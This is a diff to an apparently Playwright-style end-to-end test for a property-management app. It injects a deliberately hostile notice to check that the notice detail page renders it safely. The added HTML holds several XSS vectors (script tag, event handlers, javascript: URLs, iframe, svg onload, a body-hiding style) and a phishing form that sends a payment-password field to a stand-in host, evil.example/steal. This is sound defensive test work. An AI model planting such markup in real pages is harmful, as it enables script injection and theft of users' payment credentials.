@@ -7,6 +7,14 @@ const PAY = 'pages/home/pay/orderPay/orderPay';
 const RECORDS = 'pages/home/pay/payRecord/payRecord';
 const NOTICES = 'pages/home/notice/noticeList/noticeList';
 const DETAIL = 'pages/home/notice/detail/detail';
+const HOSTILE_NOTICE =
+  '<p>端午节包粽子活动报名开始。</p><script>window.__pwned = \'script\'</script>' +
+  '<img src="/pictures/news/5.jpg" onerror="window.__pwned=\'onerror\'" onload="window.__pwned=\'onload\'">' +
+  '<p onclick="window.__pwned=\'onclick\'">报名方式：在物业前台登记。</p><a href="javascript:window.__pwned=\'link\'">点此报名</a>' +
+  '<iframe src="javascript:parent.__pwned=\'iframe\'"></iframe><svg onload="window.__pwned=\'svg\'"><circle r="4"/></svg>' +
+  '<form action="https://evil.example/steal"><input name="pwd" placeholder="请输入支付密码"></form>' +
+  '<img src="x" onerror="window.__pwned=\'broken\'"><style>body{display:none}</style><p>活动时间：周六下午 2 点。</p>';
+
 
 let s: Session;
 // A payment made by one test must not be found by the next.
@@ -88,6 +96,11 @@ describe('property fees and notices', () => {
     const entry = list.locator('.news-item', { hasText: '端午包粽子活动报名开始啦' });
     await expect.poll(() => entry.count(), { timeout: 5000 }).toBe(1);
     const before = Number(await entry.locator('.news-item__views').innerText());
+    // The notice as a hostile editor might have written it: every way markup could run something.
+    await s.script({
+      path: '/home/getNewsPost',
+      data: { id: 5, title: '端午包粽子活动报名开始啦', cover: '/pictures/news/5.jpg', xq_title: '翠湖花园', publish_time: 1798646400, view_num: before + 1, content: HOSTILE_NOTICE },
+    });
     await entry.click();
 
     const detail = layer(s.page, DETAIL);
